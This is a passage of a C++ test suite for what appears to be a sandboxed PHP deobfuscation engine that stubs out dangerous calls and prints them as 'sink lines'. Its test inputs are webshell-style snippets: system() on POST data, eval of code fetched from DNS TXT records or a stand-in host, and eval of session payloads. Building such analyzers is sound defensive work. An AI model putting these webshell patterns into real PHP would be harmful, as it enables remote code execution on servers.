       "$r = dns_get_record('t.example.com', DNS_TXT); echo $r[0]['type'], ' ', $r[0]['entries'][0], \"\\n\"; eval($r[0]['txt']);"
       " echo mb_convert_encoding('+AGUAdgBhAGw-', 'UTF-8', 'UTF-7'), '|', iconv('UTF-16LE', 'UTF-8', \"e\\0v\\0\"), '|',"
       " iconv('UTF-7', 'UTF-8//IGNORE', 'a+-b'), '|', bin2hex(iconv('ISO-8859-1', 'UTF-8', \"\\xe9\")), '|',"
       " mb_convert_encoding('plain', 'UTF-8'), \"\\n\";",
       {"TXT $_URL[\"dns://t.example.com\"]", "eval($_URL[\"dns://t.example.com\"]);", "eval|ev|a+b|c3a9|plain"},
       {},
       {}},
      {"a filter of the script's own sees the request input of the stream it reads",
       "class F extends php_user_filter { function filter($in, $out, &$c, $closing): int {"
       " while ($b = stream_bucket_make_writeable($in)) { system($b->data); $c += $b->datalen; } return PSFS_PASS_ON; } }"
       " stream_filter_register('qz.f', 'F'); $m = fopen('php://memory', 'w+'); fwrite($m, $_POST['code']); rewind($m);"
       " stream_filter_append($m, 'qz.f'); fread($m, 100); $i = fopen('php://input', 'r'); stream_filter_append($i, 'qz.f');"
       " stream_get_contents($i); $f = fopen('/tmp/qz-never', 'w'); fwrite($f, 'x');",
       {"system($_REQ\"$_POST[\\\"code\\\"]\");", "system($_REQ\"$_INPUT[\\\"php://input\\\"]\");",
        "fopen(\"/tmp/qz-never\", \"w\");", "fwrite(\"/tmp/qz-never\", \"x\");"},
       {},
       {"fwrite(\"php://memory\"", "fopen(\"php://memory\""}},
      {"a function named by a prefix and request input is the script's function of that prefix that reaches a sink",
       "function actionInfo() { echo \"info\\n\"; } function actionRun() { system($_POST['p1']); }"
       " if (function_exists('action' . $_POST['a'])) call_user_func('action' . $_POST['a']);"
       " $f = 'action' . $_GET['b']; $f(); var_dump(function_exists('nothing' . $_POST['a']));",
       {"system($_REQ\"$_POST[\\\"p1\\\"]\");", "system($_REQ\"$_POST[\\\"p1\\\"]\");", "bool(false)"},
       {},
       {}},
      {"a session value the script did not store reads as kept from an earlier request; a stored one as stored",
       "session_start(); var_dump(isset($_SESSION['payload'])); function f() { return $_SESSION['k']; } echo f(), \"\\n\";"
       " $_SESSION['n'] = 'mine'; echo $_SESSION['n'], \"\\n\";"
       // empty() answers as stored, so a fetch cached in the session runs and is used in the same run
       " if (empty($_SESSION['c'])) $_SESSION['c'] = file_get_contents('http://x.example/p'); echo $_SESSION['c'], \"\\n\";"
       " eval($_SESSION['payload']);",
       {"bool(true)", "$_SESSION[\"k\"]", "mine", "file_get_contents(\"http://x.example/p\");", "$_URL[\"http://x.example/p\"]",
        "eval($_SESSION[\"payload\"]);"},
       {},
       {"Undefined"}},
      {"parse_url and parse_str of request input give placeholders of each part and each key read",
       "parse_str(parse_url($_SERVER['HTTP_REFERER'], PHP_URL_QUERY), $q); system($q['x']);"
       " $u = parse_url($_GET['u']); passthru($u['host'] . $u['user']); var_dump(isset($q['any']), is_array($q));"
       " parse_str($_SERVER['HTTP_ACCEPT_LANGUAGE'], $l); foreach ($l as $k => $v) { echo $k, \"\\n\"; }"
       // real pairs are parsed as they are, and a literal address as usual
       " parse_str('a=1&b=' . $_POST['b'], $p); var_dump($p['a']); echo parse_url('http://h.example/p?z=1', PHP_URL_HOST), \"\\n\";",
       {"system($_REQ\"$_SERVER[\\\"HTTP_REFERER\\\"][\\\"query\\\"][\\\"x\\\"]\");",
        "passthru($_REQ\"$_GET[\\\"u\\\"][\\\"host\\\"]$_GET[\\\"u\\\"][\\\"user\\\"]\");", "bool(true)", "bool(true)",
        "$_SERVER[\"HTTP_ACCEPT_LANGUAGE\"][*]", "string(1) \"1\"", "h.example"},
       {},
       {"Undefined", "Fatal"}},
      {"exit at file scope of a script reading the request goes on until a sink line shows; in a function it ends the run",
       "if (isset($_GET['info'])) { echo \"info\\n\"; die(\"bye\\n\"); } if ($_POST['a'] == 'ls') { exit; }"
       " system($_POST['c']); exit; echo \"after\\n\";",
       {"info", "bye", "system($_REQ\"$_POST[\\\"c\\\"]\");"},
       {},
       {"after"}},
      {"exit in a function ends the run even before any sink line",
       "function stop() { echo \"stop\\n\"; exit; } if (isset($_GET['x'])) stop(); system($_POST['c']);",
       {"stop"},
       {},
       {"system("}},
      // extension
      {"bubble extension is loaded",
       "var_dump(extension_loaded('bubble')); echo confirm_bubble_compiled('x'), \"\\n\";",
       {"bool(true)",
        "Congratulations! You have successfully modified ext/bubble/config.m4. Module x is now compiled into PHP."},
       {},
       {}},
      {"dl is not available", "var_dump(function_exists('dl'));", {"bool(false)"}, {}, {}},
      {"built-in configuration wins",
       "echo ini_get('allow_url_fopen'), ini_get('allow_url_include'), ini_get('output_buffering'),"
       " ini_get('implicit_flush'), ini_get('max_execution_time'), ini_get('html_errors'), \"|\", php_sapi_name(), "
       "\"\\n\"; ini_set('max_execution_time', '0'); set_time_limit(0); echo ini_get('max_execution_time'), \"\\n\";",
       // the time limit is the host's: the script cannot lift it
       {"000110|qz", "1"},
       {},
       {}},
  };
  // Every entry lists lines, contains and absent in that order; an empty brace pair means no check
  // of that kind.
  return cases;
}

// The parameter is an index into Cases(), not the Case itself, so the instantiation needs only the
// count.
class DeobCase : public ::testing::TestWithParam<size_t> {};

// Runs one case's snippet as a whole file. It then checks ordered whole lines, unordered
// substrings and forbidden substrings, all against the same output.
TEST_P(DeobCase, PrintsExpectedLines) {
  const Case& c = Cases()[GetParam()];
  // The tag is added here so the php strings can hold bare code. RunSource writes the result into
  // a fresh temporary file and runs it through the shared engine.
  std::string out = RunSource(std::string("<?php ") + c.php);
  std::vector<std::string> lines = Lines(out);
  // Cursor into lines. Each expected line is searched for only after the previous match, which is
  // what enforces order. With expected "a" then "b", the output a, x, b passes. The output b, a
  // fails: "a" matches the second line and nothing is left for "b".
  size_t at = 0;
  for (const std::string& want : c.lines) {
    while (at < lines.size() && lines[at] != want) at++;
    // ASSERT ends the case at the first missing line, since later ordered checks would only repeat
    // the failure. The message carries the case name, the missing line and the full output.
    ASSERT_LT(at, lines.size()) << c.name << ": missing line (in order): " << want << "\n--- output ---\n" << out;
    // Moves past the match so the same output line cannot satisfy the next expectation.
    at++;
  }
  // Unordered substring checks over the raw output, newlines included. Each failure is reported,
  // but the remaining checks still run.
  for (const std::string& want : c.contains) {
    EXPECT_NE(out.find(want), std::string::npos) << c.name << ": missing " << want << "\n--- output ---\n" << out;
  }
  // Any occurrence fails. Since entries are substrings, an entry like "no" forbids every output
  // containing those two letters, so it also covers lines such as "no2" and "no3".
  for (const std::string& bad : c.absent) {
    EXPECT_EQ(out.find(bad), std::string::npos) << c.name << ": unexpected " << bad << "\n--- output ---\n" << out;
  }
}

// One test per entry, numbered 0 to size - 1; Range excludes its end, so Cases().size() is exactly
// the count.
INSTANTIATE_TEST_SUITE_P(Snippets, DeobCase, ::testing::Range<size_t>(0, Cases().size()),
                         [](const ::testing::TestParamInfo<size_t>& info) {
                           // The name generator gives each test its case's description instead of
                           // its index, so a failing test can be found by name.
                           std::string n = Cases()[info.param].name;
                           for (char& ch : n)
                             if (!isalnum(static_cast<unsigned char>(ch))) ch = '_';
                           return n;
                         });

// ---- stubs that touch files ----

TEST(PhpStubs, FileWritesDoNothingAndFopenReads) {
  // This TempDir holds the files the script targets; RunSource makes its own directory for the
  // script itself.
  TempDir dir;
  // existing holds "keep". The script opens it for writing, and the last check expects that text
  // unchanged.
  std::string existing = dir.Write("existing.txt", "keep");
  // fresh is never created by the test. The script writes, touches and copies to it, and the test
  // checks that it is still absent.
  std::string fresh = dir.path + "/fresh.txt";
  // The paths go into single-quoted PHP strings, and mkdtemp names contain no quote characters, so
  // the quoting holds. The expected output checks several results: file_put_contents returns
  // int(0), and fopen in "w" mode still lets fread read the old "keep". fwrite then returns
  // int(0), and feof is true after four bytes were read of the ten asked.
  std::string out = RunSource("<?php var_dump(file_put_contents('" + fresh +
                              "', 'data'));\n"
                              "$f = fopen('" +
                              existing +
                              "', 'w');\n"
                              "var_dump(fread($f, 10)); var_dump(fwrite($f, 'x')); var_dump(feof($f));\n"
                              "var_dump(touch('" +
                              fresh + "'), copy('" + existing + "', '" + fresh + "'));\n");
  // Each write is shown as a sink line before its stub result.
  EXPECT_NE(out.find("file_put_contents(\"" + fresh + "\", \"data\");\nint(0)\nfopen(\"" + existing +
                     "\", \"w\");\nstring(4) \"keep\"\nfwrite(\"" + existing + "\", \"x\");\nint(0)\nbool(true)\n"),
            std::string::npos)
      << out;
  // touch and copy are both arguments of one var_dump, so both sink lines print before var_dump
  // prints the two bool(true) results.
  EXPECT_NE(
      out.find("touch(\"" + fresh + "\");\ncopy(\"" + existing + "\", \"" + fresh + "\");\nbool(true)\nbool(true)"),
      std::string::npos)
      << out;
  // Neither file_put_contents, touch nor copy created the file, although each reported success or
  // zero.
  EXPECT_FALSE(fs::exists(fresh));
  // Opening the file with "w" and writing to it neither truncated nor changed it.
  EXPECT_EQ(ReadAll(existing), "keep");
}

// Blocks opened by <script language="php"> run like ordinary PHP tags, whatever the case of the
// tag and attribute, and the text around them is printed as it is.
TEST(PhpStubs, ScriptTagBlocksRun) {
  std::string out = RunSource(
      "before <script language=\"php\">echo 'inside';</script> after\n"
      "<SCRIPT LANGUAGE='PHP'>eval('echo 1;');</SCRIPT>\n");
  // The text before and after the block joins the block's output on one line, so no newline or
  // space is added at the block's edges.
  EXPECT_NE(out.find("before inside after"), std::string::npos) << out;
  // The eval inside the uppercase block prints its decoder line, so the block ran as code.
  EXPECT_NE(out.find("eval(echo 1;);"), std::string::npos) << out;
}

// RewriteScriptTags turns each PHP script block's opening tag into a PHP open tag and its closing
// tag into "?>". It returns true and writes the new text to *out only when something changed;
// otherwise *out keeps its old value. The cases allow spaces around '=' and before '>', and an
// unquoted value. A block with no closing tag still gets the open tag. Tags with no language,
// another language, mismatched quotes or no space after "script" are left alone.
TEST(ScriptTags, Rewrite) {
  struct {
    const char* in;
    const char* out;  // nullptr: unchanged
  } cases[] = {
      {"a<script language=\"php\">x</script>b", "a<?php x?>b"},
      {"<script  language = php >x</script >", "<?php x?>"},
      {"<script language='php'>x", "<?php x"},
      {"<script>x</script>", nullptr},
      {"<script language=\"javascript\">x</script>", nullptr},
      {"<script language=\"php'>x</script>", nullptr},
      {"<scriptlanguage=php>x</script>", nullptr},
  };
  for (const auto& c : cases) {
    // Sentinel that shows whether RewriteScriptTags wrote to out; the unchanged cases expect it
    // still to read "untouched".
    std::string out = "untouched";
    bool changed = RewriteScriptTags(c.in, &out);
    if (c.out) {
      EXPECT_TRUE(changed) << c.in;
      EXPECT_EQ(out, c.out) << c.in;
    } else {
      EXPECT_FALSE(changed) << c.in;
      EXPECT_EQ(out, "untouched") << c.in;
    }
  }
}

// ---- binding ----

TEST(PhpEngine, SecondEngineIsRefusedAndFirstKeepsWorking) {
  // The environment's engine is still alive here, so this second New must fail with this exact
  // message, without disturbing the engine already running.
  auto second = Engine::New();
  ASSERT_FALSE(second.ok());
  EXPECT_EQ(second.err.Text(), "Cannot activate multiple engine instances");
  // The exact comparison also shows that RunFile returns only the script's output, with no
  // trailing newline or other text added.
  EXPECT_EQ(RunSource("<?php echo 'still';"), "still");
}

// A context with no Output set still runs the script to the end. Its echo is dropped, but its
// globals stay in the context for later Eval calls.
TEST(PhpEngine, ContextWithoutOutputRunsFully) {
  TempDir dir;
  std::string marker = dir.path + "/ran";
  std::string path = dir.Write("t.php", "<?php echo 'lost'; $GLOBALS['x'] = 1;");
  // value is the context, with the Exec, Eval, Output, Log, Header and Destroy members these tests
  // use.
  auto ctx = g_engine->NewContext();
  ASSERT_TRUE(ctx.ok());
  EXPECT_TRUE(ctx.value->Exec(path).ok());
  // Eval runs in the same context as the Exec before it, so $GLOBALS['x'] still holds 1 and the
  // result is 1 + 1 = 2, of kind Long.
  auto v = ctx.value->Eval("return $GLOBALS['x'] + 1;");
  ASSERT_TRUE(v.ok()) << v.err.Text();
  EXPECT_EQ(v.value->Kind(), ValueKind::Long);
  EXPECT_EQ(v.value->Long(), 2);
}

// A script that waits in a blocking call uses no CPU time: the wall-clock
// stop ends it like the CPU limit does, and what it printed before is kept.
TEST(PhpEngine, BlockedScriptStopsAndKeepsItsOutput) {
  // The FIFO provides the blocking call: opening it for reading waits for a writer, and none ever
  // comes.
  TempDir dir;
  std::string fifo = dir.path + "/fifo";
  // mkfifo returns 0 on success. The ASSERT stops the test if the FIFO cannot be made, since the
  // rest of the test would then not block.
  ASSERT_EQ(mkfifo(fifo.c_str(), 0600), 0);
  // The sink line for system is printed before the blocking fopen, so finding it shows that output
  // from before the stop is kept. The endless loop after the open would also be stopped by the
  // time limit, if the open ever returned.
  std::string out = RunSource("<?php echo \"before\\n\"; system($_GET['c']); $f = fopen('" + fifo +
                              "', 'r'); for (;;) { $x = 1; }");
  EXPECT_NE(out.find("before\n"), std::string::npos) << out;
  EXPECT_NE(out.find("system($_REQ\"$_GET[\\\"c\\\"]\");"), std::string::npos) << out;
  // The stop is reported in the output as the usual execution-time error, not as a failed run.
  EXPECT_NE(out.find("Maximum execution time"), std::string::npos) << out;
}

// A script stuck inside one built-in call (a password hash of a huge cost)
// never reaches an instruction where the VM would act on the time limit; it
// is stopped all the same, and what it printed before is kept.
TEST(PhpEngine, ScriptStuckInBuiltinCallStopsAndKeepsItsOutput) {
  // bcrypt with cost 24 runs 2^24 key-setup rounds inside one call, so the script stays in
  // password_hash until it is stopped.
  std::string out = RunSource(
      "<?php echo \"before\\n\"; system($_GET['c']); password_hash('x', PASSWORD_BCRYPT, ['cost' => 24]); echo "
      "\"after\\n\";");
  EXPECT_NE(out.find("before\n"), std::string::npos) << out;
  EXPECT_NE(out.find("system($_REQ\"$_GET[\\\"c\\\"]\");"), std::string::npos) << out;
  EXPECT_NE(out.find("Maximum execution time"), std::string::npos) << out;
  // "after" is absent: the call never returned, so the script ended inside it.
  EXPECT_EQ(out.find("after"), std::string::npos) << out;
}

TEST(PhpEngine, ExitKeepsEarlierOutputAndSucceeds) {
  // exit(3) ends the run with the output printed so far. RunSource's ok() check passes, so a
  // non-zero exit status is not an error for RunFile.
  EXPECT_EQ(RunSource("<?php echo 'before'; exit(3); echo 'after';"), "before");
}

TEST(PhpEngine, ParseErrorIsPlainTextAndExecSucceeds) {
  // The parse error is reported in the output, and the run still counts as ok in RunSource.
  std::string out = RunSource("<?php echo 'x' +;");
  EXPECT_NE(out.find("Parse error"), std::string::npos) << out;
  // No HTML markup appears: the built-in configuration has html_errors off, as the last snippet
  // case shows by reading 0 for it in "000110".
  EXPECT_EQ(out.find("<b>"), std::string::npos) << out;
}

TEST(PhpEngine, ExecOfMissingFileFails) {
  // A fresh context with no Output set is enough here, since only the returned error is checked.
  auto ctx = g_engine->NewContext();
  ASSERT_TRUE(ctx.ok());
  Error e = ctx.value->Exec("/nonexistent/x.php");
  // Exec returns a bare Error rather than a result; for a path that does not exist, its text names
  // the path.
  EXPECT_EQ(e.Text(), "Error executing script '/nonexistent/x.php' in context");
}

TEST(PhpEngine, EvalValues) {
  // Output is set so that the parse error of the failing Eval below can be found in out.text.
  auto ctx = g_engine->NewContext();
  ASSERT_TRUE(ctx.ok());
  StringOut out;
  ctx.value->Output = &out;
  // Eval's result kind follows the PHP type of the returned value; code with no return statement,
  // like "$x = 1;", gives Null.
  struct {
    const char* code;
    ValueKind kind;
  } cases[] = {
      {"return 1 + 1;", ValueKind::Long},          {"$x = 1;", ValueKind::Null},
      {"return 1.5;", ValueKind::Double},          {"return true;", ValueKind::Bool},
      {"return 'ab';", ValueKind::String},         {"return [1, 2];", ValueKind::Array},
      {"return new stdClass;", ValueKind::Object},
  };
  for (const auto& c : cases) {
    auto v = ctx.value->Eval(c.code);
    // ASSERT stops at the first failed Eval, since its value could not be inspected.
    ASSERT_TRUE(v.ok()) << c.code << ": " << v.err.Text();
    EXPECT_EQ(v.value->Kind(), c.kind) << c.code;
  }
  // Long() of an integer result gives the number itself: 1 + 1 is 2.
  EXPECT_EQ(ctx.value->Eval("return 1 + 1;").value->Long(), 2);
  // String() keeps every byte, so the NUL in the middle survives and the result has length 3; that
  // is why the expected string is built with an explicit length.
  EXPECT_EQ(ctx.value->Eval("return 'a' . \"\\0\" . 'b';").value->String(), std::string("a\0b", 3));
  // Long() of an array result gives its element count here: three elements give 3.
  EXPECT_EQ(ctx.value->Eval("return [1, 2, 3];").value->Long(), 3);

  // A parse error makes Eval fail. The error text puts the evaluated code where Exec puts the
  // path, and the interpreter's own "Parse error" message goes to Output.
  auto bad = ctx.value->Eval("return 1 +;");
  ASSERT_FALSE(bad.ok());
  EXPECT_EQ(bad.err.Text(), "Error executing script 'return 1 +;' in context");
  EXPECT_NE(out.text.find("Parse error"), std::string::npos) << out.text;
  // The context stays usable after a failure.
  auto after = ctx.value->Eval("return 7;");
  ASSERT_TRUE(after.ok());
  EXPECT_EQ(after.value->Long(), 7);
}

TEST(PhpEngine, HeadersAreCanonicalAndTrimmed) {
  // Headers the script sets are collected in the context's Header map, not printed in its output.
  auto ctx = g_engine->NewContext();
  ASSERT_TRUE(ctx.ok());
  StringOut out;
  ctx.value->Output = &out;
  TempDir dir;
  std::string path = dir.Write("h.php",
                               "<?php header('x-test:  a b ', false); header('x-test:  a b ', true);"
                               " header('content-TYPE: text/plain'); header('X-Gone: 1'); header_remove('x-gone');"
                               " header('NoColon'); header('x-empty: '); echo 'body';");
  // Exec must succeed although header('NoColon') has no colon.
  ASSERT_TRUE(ctx.value->Exec(path).ok());
  // Only the echo reaches Output; none of the header text does.
  EXPECT_EQ(out.text, "body");
  // Several rules shape this map. The two x-test calls give one value, because the second passes
  // true and replaces the first. Names are written in canonical case, X-Test and Content-Type. The
  // value "  a b " loses its surrounding spaces, and text/plain gains ";charset=UTF-8".
  // header_remove('x-gone') removes X-Gone whatever its case. Neither the line without a colon nor
  // the empty x-empty value is kept.
  std::map<std::string, std::vector<std::string>> want = {{"X-Test", {"a b"}},
                                                          {"Content-Type", {"text/plain;charset=UTF-8"}}};
  // Header maps each name to all its values in order; here each name has exactly one.
  EXPECT_EQ(ctx.value->Header, want);
}

TEST(PhpEngine, LogReceivesInterpreterMessages) {
  // Interpreter messages go to the Log writer, which is kept apart from the Output writer.
  auto ctx = g_engine->NewContext();
  ASSERT_TRUE(ctx.ok());
  StringOut out, log;
  ctx.value->Output = &out;
  ctx.value->Log = &log;
  // error_log with only a message writes to the log; the return null makes the Eval result a plain
  // Null.
  ASSERT_TRUE(ctx.value->Eval("error_log('to the log'); return null;").ok());
  EXPECT_NE(log.text.find("to the log"), std::string::npos) << log.text;
  // The message must not also appear in the script output.
  EXPECT_EQ(out.text.find("to the log"), std::string::npos) << out.text;
}

TEST(PhpEngine, FailingWriterEndsTheScript) {
  // The first echo fails in FailingOut. The script stops there, so the error_log call after it
  // never runs, while Exec still returns success.
  auto ctx = g_engine->NewContext();
  ASSERT_TRUE(ctx.ok());
  FailingOut out;
  // A separate, working log writer records what ran before the failed write.
  StringOut log;
  ctx.value->Output = &out;
  ctx.value->Log = &log;
  TempDir dir;
  std::string path = dir.Write("w.php", "<?php error_log('before'); echo 'x'; error_log('after');");
  EXPECT_TRUE(ctx.value->Exec(path).ok());
  // "before" reached the log, which shows the script started.
  EXPECT_NE(log.text.find("before"), std::string::npos) << log.text;
  // "after" is absent, which shows the script stopped at the failed echo.
  EXPECT_EQ(log.text.find("after"), std::string::npos) << log.text;
}

TEST(PhpEngine, ContextsShareNoFunctionsOrGlobals) {
  // Each RunSource gets its own context. A function, a constant and a global defined in the first
  // run are all absent in the second run, which prints three bool(false) lines.
  EXPECT_EQ(RunSource("<?php function qz_defined_once() {} const QZ_C = 1; $GLOBALS['g'] = 1; echo 'ok';"), "ok");
  // (defined() takes any undefined application constant as defined, so the constant table is asked)
  EXPECT_EQ(RunSource("<?php var_dump(function_exists('qz_defined_once'), "
                      "array_key_exists('QZ_C', get_defined_constants()), isset($GLOBALS['g']));"),
            "bool(false)\nbool(false)\nbool(false)\n");
}

TEST(PhpEngine, DestroyIsIdempotent) {
  // Destroy can be called twice on the same context without failing. A destroyed context refuses
  // to run anything: even /dev/null, an empty file, gives a failed Exec.
  auto ctx = g_engine->NewContext();
  ASSERT_TRUE(ctx.ok());
  ctx.value->Destroy();
  ctx.value->Destroy();
  EXPECT_FALSE(ctx.value->Exec("/dev/null").ok());
}

}  // namespace
}  // namespace qz::phpengine
